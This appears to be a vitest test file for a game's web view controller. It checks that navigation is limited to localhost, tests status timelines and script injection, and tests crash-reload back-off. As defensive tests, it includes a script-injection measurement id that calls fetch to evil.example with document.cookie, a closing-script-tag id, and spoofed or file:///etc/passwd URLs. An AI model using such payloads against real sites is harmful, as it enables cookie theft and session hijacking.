import { describe, expect, it, vi } from 'vitest';
import { RecordingWebViewController } from '../../platform/fake/recordingWebView.js';
import { fakeDeps, testSettings } from '../../platform/fake/testDeps.js';
import type { GameSettings } from '../../platform/deps.js';
import type { NavigationRequest } from '../../platform/webView.js';
import { ALL_VIEW_CALLBACKS } from '../../../test/support/testState.js';
import { LocalGame } from '../localGameState.js';
import { CRASH_RELOAD_INTERVAL_MS, LOADER_SCRIPT, analyticsConfigScript } from './pageLifecycle.js';

/**
 * Partial settings replace the test defaults. The controller is not stored in the state here; the
 * callbacks get it as an argument, as the platform would pass it.
 */
function setup(settings: Partial<GameSettings> = {}) {
  const deps = fakeDeps({ settings });
  const s = new LocalGame().createState(deps);
  // Stubbed so that finishing a page only counts the call and no ad loading starts.
  const loadAds = vi.spyOn(s, 'loadAds').mockImplementation(() => {});
  const node = s.gameWebView();
  // Narrows the node's type, without which its callbacks could not be read below.
  if (node.kind !== 'webView') throw new Error('the game layer is a web view');
  const controller = new RecordingWebViewController('game');
  return { s, deps, node, cb: node.callbacks, controller, loadAds };
}

describe('game web view', () => {
  it('loads the game URL under the game key, with the record transparency', () => {
    const { s, node } = setup({ gameUrl: 'http://localhost:41234/gmz/' });
    expect(node).toMatchObject({
      key: s.gameViewKey,
      initialUrl: 'http://localhost:41234/gmz/',
      settings: {
        javaScriptEnabled: true,
        transparentBackground: true,
        cacheEnabled: true,
        saveFormData: true,
      },
    });
    // The description is built anew on each call and reads the flag at that time, while the key
    // stays the same.
    s.transparentWebBackground = false;
    expect(s.gameWebView()).toMatchObject({ key: s.gameViewKey, settings: { transparentBackground: false } });
    // Sorted lists are compared whole, so a missing callback fails the test as much as an extra
    // one.
    expect(Object.keys(node.kind === 'webView' ? node.callbacks : {}).sort()).toEqual(
      [...ALL_VIEW_CALLBACKS, 'renderProcessGone'].sort(),
    );
  });

  it('stores the controller without a redraw; progress redraws and changes nothing', () => {
    const { s, deps, cb, controller } = setup();
    cb.viewCreated!(controller);
    expect(s.gameWebController).toBe(controller);
    // Storing the controller changes nothing that is drawn, so it must not cost a redraw.
    expect(deps.frames.requests).toBe(0);
    const before = { ...s };
    cb.progressChanged!(controller, 40);
    expect(deps.frames.requests).toBe(1);
    expect({ ...s }).toEqual(before);
  });

  it('hands console messages to the bridge', () => {
    const { s, cb, controller } = setup();
    cb.consoleMessage!(controller, 'prefix successfully downloaded');
    expect(s.loadingStatusText).toBe('Almost there…');
  });
});

describe('navigation decision', () => {
  const req = (url: string | undefined): NavigationRequest => ({ url, headers: {} });
  // The port plays no part for localhost, as the 9999 row shows. In the row with two @ signs the
  // parser takes everything before the last one as user information, which leaves evil.example as
  // the host. For a file URL it drops the host localhost altogether. Text that does not parse, or
  // no URL at all, is cancelled.
  it.each([
    { url: testSettings.gameUrl, decision: 'allow' },
    { url: 'http://localhost:8080/gmz/index.html', decision: 'allow' },
    { url: 'http://localhost:9999/other/', decision: 'allow' },
    { url: 'https://example.com/', decision: 'cancel' },
    // Mentioning the word is not being local: the host is compared after parsing.
    { url: 'https://evil.example/localhost/page', decision: 'cancel' },
    { url: 'https://evil.example/?next=http://localhost/', decision: 'cancel' },
    { url: 'http://localhost.evil.example/', decision: 'cancel' },
    { url: 'http://user@localhost:8080@evil.example/', decision: 'cancel' },
    { url: 'file://localhost/etc/passwd', decision: 'cancel' },
    { url: 'LOCALHOST is not a URL', decision: 'cancel' },
    { url: undefined, decision: 'cancel' },
  ])('$url → $decision', ({ url, decision }) => {
    const { cb, controller } = setup();
    expect(cb.navigationRequested!(controller, req(url))).toBe(decision);
  });

  it('also allows the host the game is served from', () => {
    const { cb, controller } = setup({ gameUrl: 'http://127.0.0.1:40001/gmz/' });
    expect(cb.navigationRequested!(controller, req('http://127.0.0.1:40001/gmz/index.html'))).toBe('allow');
    expect(cb.navigationRequested!(controller, req('http://127.0.0.2:40001/'))).toBe('cancel');
  });
});

describe('status timeline', () => {
  /** The seconds at which the status line changed, with the new text, over `seconds` of virtual time. */
  function changes(
    run: (t: number) => void,
    seconds: number,
    s: { loadingStatusText: string },
    advance: () => void,
  ) {
    // Each round acts, compares, then moves the clock, so a step due at second t is noted under t.
    // The starting text is not noted, and neither is a step that sets the text already shown.
    const out: Array<[number, string]> = [];
    let last = s.loadingStatusText;
    for (let t = 0; t <= seconds; t++) {
      run(t);
      // The assignment inside the entry also makes the new text the one that the next round
      // compares with.
      if (s.loadingStatusText !== last) out.push([t, (last = s.loadingStatusText)]);
      advance();
    }
    return out;
  }

  it('runs six steps after a page start', () => {
    const { s, deps, cb, controller } = setup();
    const seen = changes(
      (t) => t === 0 && cb.pageStarted!(controller, 'http://localhost:8080/gmz/'),
      16,
      s,
      () => deps.clock.advance(1_000),
    );
    // The steps fall 1, 4, 8, 10, 12 and 14 s after the page start; the last two repeat the first
    // two texts.
    expect(seen).toEqual([
      [1, 'Loading assets…'],
      [4, 'Generating the user interface…'],
      [8, 'Doing something...'],
      [10, 'Decompressing texture...'],
      [12, 'Loading assets…'],
      [14, 'Generating the user interface…'],
    ]);
  });

  it('a reload 5 s after the first start runs a second timeline beside the first', () => {
    const { s, deps, cb, controller } = setup();
    const redraws: number[] = [];
    const seen = changes(
      (t) => {
        // The second start neither stops nor restarts the first timeline. Its steps come at 5 s
        // plus 1, 4, 8, 10, 12 and 14, that is 6, 9, 13, 15, 17 and 19, and mix with those of the
        // first.
        if (t === 0 || t === 5) cb.pageStarted!(controller, 'http://localhost:8080/gmz/');
        redraws.push(deps.frames.requests);
      },
      20,
      s,
      () => deps.clock.advance(1_000),
    );
    expect(seen.map(([t]) => t)).toEqual([1, 4, 6, 8, 9, 10, 12, 13, 14, 15, 17, 19]);
    // Two timelines of six steps make twelve redraws, so a page start requests none of its own.
    expect(redraws.at(-1)).toBe(12);
    expect(deps.clock.pendingTimers).toBe(0);
  });

  it('overwrites the status the console bridge set', () => {
    const { s, deps, cb, controller } = setup();
    cb.pageStarted!(controller, 'http://localhost:8080/gmz/');
    deps.clock.advance(3_000);
    // Sent at 3 s, so the bridge's own timers fall at 5 s for 'Ready…' and at 7 s for hiding,
    // between the timeline's steps at 4 s and 8 s. Whichever timer fires last sets the text.
    cb.consoleMessage!(controller, 'successfully downloaded');
    expect(s.loadingStatusText).toBe('Almost there…');
    deps.clock.advance(1_000);
    expect(s.loadingStatusText).toBe('Generating the user interface…');
    deps.clock.advance(1_000);
    expect(s.loadingStatusText).toBe('Ready…');
    deps.clock.advance(2_000);
    expect(s.loadingVisible).toBe(false);
    deps.clock.advance(1_000);
    // Hiding the loading screen does not end the timeline: its 8 s step still changes the text.
    expect(s.loadingStatusText).toBe('Doing something...');
  });
});

describe('page finished', () => {
  it('injects options, loader and tag at once, configures analytics at 15 s and starts loadAds at 1 s', () => {
    const { deps, cb, controller, loadAds } = setup();
    cb.pageFinished!(controller, 'http://localhost:8080/gmz/');
    // The whole list is compared, so the order counts as well: options, then the loader, then the
    // tag.
    expect(controller.calls).toEqual([
      { op: 'injectScriptFile', path: 'assets/gmz/options.js' },
      { op: 'evaluateScript', source: LOADER_SCRIPT },
      { op: 'injectScriptUrl', url: testSettings.analyticsTagScriptUrl },
    ]);
    deps.clock.advance(1_000);
    expect(loadAds).toHaveBeenCalledTimes(1);
    // Brings the clock to 14,999 ms, the last moment at which the configuration must still be
    // absent.
    deps.clock.advance(13_999);
    expect(controller.calls).toHaveLength(3);
    deps.clock.advance(1);
    expect(controller.scripts.at(-1)).toBe(analyticsConfigScript(testSettings.analyticsMeasurementId));
    expect(controller.scripts.at(-1)).toContain("gtag('config', 'G-TEST');");
  });

  it('without analytics settings injects no tag and no configuration', () => {
    const { deps, cb, controller, loadAds } = setup({
      analyticsTagScriptUrl: '',
      analyticsMeasurementId: '',
    });
    cb.pageFinished!(controller, 'http://localhost:8080/gmz/');
    // Runs well past the 15 s mark, so a late configuration would be noticed. loadAds does not
    // depend on analytics and still runs once.
    deps.clock.advance(30_000);
    expect(controller.calls.map((c) => c.op)).toEqual(['injectScriptFile', 'evaluateScript']);
    expect(controller.scripts.join('\n')).not.toContain('gtag');
    expect(loadAds).toHaveBeenCalledTimes(1);
  });

  it('a page that only starts gets no scripts and no loadAds', () => {
    const { deps, cb, controller, loadAds } = setup();
    cb.pageStarted!(controller, 'http://localhost:8080/gmz/');
    // Long enough for the delays that a finished page would have set, 1 s and 15 s, to have
    // passed.
    deps.clock.advance(30_000);
    expect(controller.calls).toEqual([]);
    expect(loadAds).not.toHaveBeenCalled();
  });

  it('the loader script is the 28 lines, each ending in a line feed, and compiles', () => {
    const lines = LOADER_SCRIPT.split('\n');
    // Splitting text that ends in a line feed leaves one more, empty part; taking it off both
    // checks the ending and leaves the 28 lines.
    expect(lines.pop()).toBe('');
    expect(lines).toHaveLength(28);
    expect(lines[0]).toBe('function loadScript(url, callback) {');
    expect(lines[18]).toBe("console.log('orientation',options['orientation']);");
    // The Function constructor parses the source without running it, so the browser names it uses
    // need not exist here.
    expect(() => new Function(LOADER_SCRIPT)).not.toThrow();
  });

  // These ids hold characters that could end a string literal or a script element early: quotes,
  // backslashes, line breaks including U+2028 and U+2029, control characters and a closing script
  // tag. Each must arrive unchanged as data.
  it.each([
    ['G-TEST'],
    ["G-1'); fetch('https://evil.example/?c=' + document.cookie); ('"],
    ['back\\slash\\'],
    ['line\nbreak\r\u2028\u2029'],
    ['\u0000ctl\u001f</script>'],
    ['emoji 🎮 and "double"'],
  ])('the measurement id %j reaches gtag as exactly one string argument', (id) => {
    const dataLayer: unknown[] = [];
    // Runs the script with window and dataLayer as parameters. Both lead to the same array, so an
    // entry is seen whichever name the script uses.
    const run = new Function('window', 'dataLayer', analyticsConfigScript(id));
    run({ dataLayer }, dataLayer);
    expect(dataLayer).toHaveLength(2);
    // The entry is only array-like, so it is copied into a real array before the comparison. Extra
    // code run from the id, or an id cut short, would show up here or in the count of entries.
    expect(Array.from(dataLayer[1] as ArrayLike<unknown>)).toEqual(['config', id]);
  });
});

describe('a crashed game page', () => {
  function crashing() {
    const t = setup();
    const lines: string[] = [];
    // Set after the state was created, so the lines arrive here only because the reporter is
    // looked up when the crash happens.
    t.deps.report = (line) => lines.push(line);
    return { ...t, lines, crash: () => t.cb.renderProcessGone!(t.controller) };
  }

  it('is reloaded at once, and the page lifecycle runs again on its next load (regression: it stayed dead)', () => {
    const { cb, controller, crash, lines, loadAds, deps } = crashing();
    crash();
    expect(controller.count('reload')).toBe(1);
    expect(lines).toEqual(['The game page crashed; reloading it.']);
    cb.pageStarted!(controller, testSettings.gameUrl);
    cb.pageFinished!(controller, testSettings.gameUrl);
    // Takes the clock to the 1 s mark after the finish, when loadAds is due; the reloaded page
    // gets its scripts and ads like a first load.
    deps.clock.advance(1000);
    expect(controller.count('injectScriptFile')).toBe(1);
    expect(loadAds).toHaveBeenCalledTimes(1);
  });

  it('crashing again soon after waits until a minute has passed since the last reload, and says so', () => {
    const { controller, crash, lines, deps } = crashing();
    crash();
    deps.clock.advance(10_000);
    // Ten seconds after the reload, 50 s of the minute remain, so this crash sets a timer instead
    // of reloading.
    crash();
    expect(controller.count('reload')).toBe(1);
    expect(lines[1]).toBe(
      'The game page crashed again 10 s after it was reloaded; reloading it in 50 s (at most once a minute).',
    );
    // Further crash reports while it waits add nothing.
    crash();
    // Ten seconds of the interval are already gone; this stops at 59,999 ms after the first
    // reload, and the next millisecond completes the minute.
    deps.clock.advance(CRASH_RELOAD_INTERVAL_MS - 10_001);
    expect(controller.count('reload')).toBe(1);
    deps.clock.advance(1);
    expect(controller.count('reload')).toBe(2);
    // Still two lines: neither the third crash nor the delayed reload reports anything.
    expect(lines).toHaveLength(2);
    // A crash a minute or more after the last reload is reloaded at once again.
    deps.clock.advance(CRASH_RELOAD_INTERVAL_MS);
    crash();
    expect(controller.count('reload')).toBe(3);
  });

  it("a fresh record of the same screen keeps its own back-off and callbacks, not the old record's", () => {
    const home = new LocalGame();
    const deps = fakeDeps();
    const [old, fresh] = [home.createState(deps), home.createState(deps)];
    const callbacks = (r: typeof old) => {
      const node = r.gameWebView();
      if (node.kind !== 'webView') throw new Error('the game layer is a web view');
      return node.callbacks;
    };
    expect(callbacks(old)).toBe(callbacks(old));
    expect(callbacks(fresh)).not.toBe(callbacks(old));
    const [a, b] = [new RecordingWebViewController('old'), new RecordingWebViewController('fresh')];
    callbacks(old).renderProcessGone!(a);
    callbacks(fresh).renderProcessGone!(b);
    expect([a.count('reload'), b.count('reload')]).toEqual([1, 1]);
  });

  it('a reload still waiting is cancelled when the game screen goes', () => {
    const { s, controller, crash, deps } = crashing();
    crash();
    // With no time passed since the first reload, this crash has to wait the whole interval, so a
    // reload is pending when the state is disposed.
    crash();
    s.dispose();
    // Twice the interval, so a timer that outlived dispose would have fired and raised the count
    // to 2.
    deps.clock.advance(2 * CRASH_RELOAD_INTERVAL_MS);
    expect(controller.count('reload')).toBe(1);
  });
});
